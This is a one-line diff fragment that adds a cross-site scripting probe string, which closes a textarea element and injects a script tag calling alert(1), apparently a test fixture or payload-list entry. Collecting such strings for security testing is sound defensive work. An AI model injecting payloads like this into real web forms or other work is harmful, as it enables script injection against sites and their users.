@@ -1,0 +1,1 @@
+</textarea><script>alert(1)</script>
